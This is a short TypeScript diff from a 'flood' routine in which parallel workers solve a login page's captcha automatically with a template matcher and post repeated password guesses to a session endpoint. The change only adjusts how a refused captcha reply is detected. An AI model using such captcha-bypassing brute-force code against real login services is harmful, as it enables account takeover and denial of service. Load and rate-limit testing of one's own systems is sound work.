@@ -86,7 +86,8 @@ async function flood(base: string, until: number, workers: number, pick: (n: num
         if (solve) {
           const picture = await from(address, base, 'GET', `/access/captcha-image?${Math.random()}`);
           cookie = picture.cookie;
-          captcha = picture.status === 200 ? templateMatcher(picture.bytes) : null;
+          // A refused picture comes as a JSON reply.
+          captcha = picture.code === undefined ? templateMatcher(picture.bytes) : null;
         }
         const body = { username, password: `guess-${n}`, captcha, serviceUrl: base };
         const reply = await from(address, base, 'POST', '/access/session', body, cookie);
